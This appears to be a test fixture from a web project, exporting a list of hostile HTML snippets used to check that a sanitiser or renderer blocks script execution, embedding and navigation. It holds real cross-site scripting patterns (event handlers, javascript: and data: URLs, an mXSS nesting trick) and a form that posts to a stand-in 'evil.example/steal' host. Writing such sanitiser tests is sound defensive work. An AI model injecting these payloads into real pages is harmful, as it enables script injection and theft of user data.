// Back-office HTML that tries every way to run code, embed a page or navigate on its own.
// Every attempt would write its name into window.__ran.
const png = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';

export const HOSTILE_HTML = [
  '<p>Hello <b>world</b></p>',
  "<script>window.__ran = 'script'</script>",
  `<img id="ok-img" src="${png}" width="8" height="8">`,
  "<img src=\"x\" onerror=\"window.__ran = 'onerror'\">",
  "<div id=\"clicky\" onclick=\"window.__ran = 'onclick'\" onmouseover=\"window.__ran = 'hover'\">click me</div>",
  "<a id=\"js\" href=\"javascript:window.__ran = 'js-link'\">js link</a>",
  "<a id=\"js-spaced\" href=\" JaVaScRiPt:window.__ran = 'js-spaced'\">spaced js link</a>",
  "<a id=\"data\" href=\"data:text/html,&lt;script&gt;opener.__ran = 'data'&lt;/script&gt;\">data link</a>",
  '<a id="web" href="https://example.com/page" target="_blank">web link</a>',
  '<a id="mail" href="mailto:ana@example.com">mail link</a>',
  '<a id="bridge" href="quillorax:Alert:42">bridge link</a>',
  '<a id="relative" href="/elsewhere">relative link</a>',
  '<a id="ftp" href="ftp://files.example.com/x">ftp link</a>',
  "<iframe src=\"javascript:parent.__ran = 'iframe'\"></iframe>",
  "<iframe srcdoc=\"&lt;script&gt;parent.__ran = 'srcdoc'&lt;/script&gt;\"></iframe>",
  "<object data=\"data:text/html,&lt;script&gt;parent.__ran = 'object'&lt;/script&gt;\"></object>",
  "<embed src=\"data:text/html,&lt;script&gt;parent.__ran = 'embed'&lt;/script&gt;\">",
  "<svg width=\"40\" height=\"20\"><script>window.__ran = 'svg-script'</script><a id=\"svg-link\" href=\"javascript:window.__ran = 'svg-link'\"><text x=\"0\" y=\"15\">svg link</text></a></svg>",
  '<form action="https://evil.example/steal"><input name="q" value="x"><button id="submit">submit</button></form>',
  "<math><mtext><table><mglyph><style><img src=x onerror=\"window.__ran = 'mxss'\"></style></mglyph></table></mtext></math>",
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  "<details open ontoggle=\"window.__ran = 'toggle'\"><summary>details</summary></details>",
].join('\n');
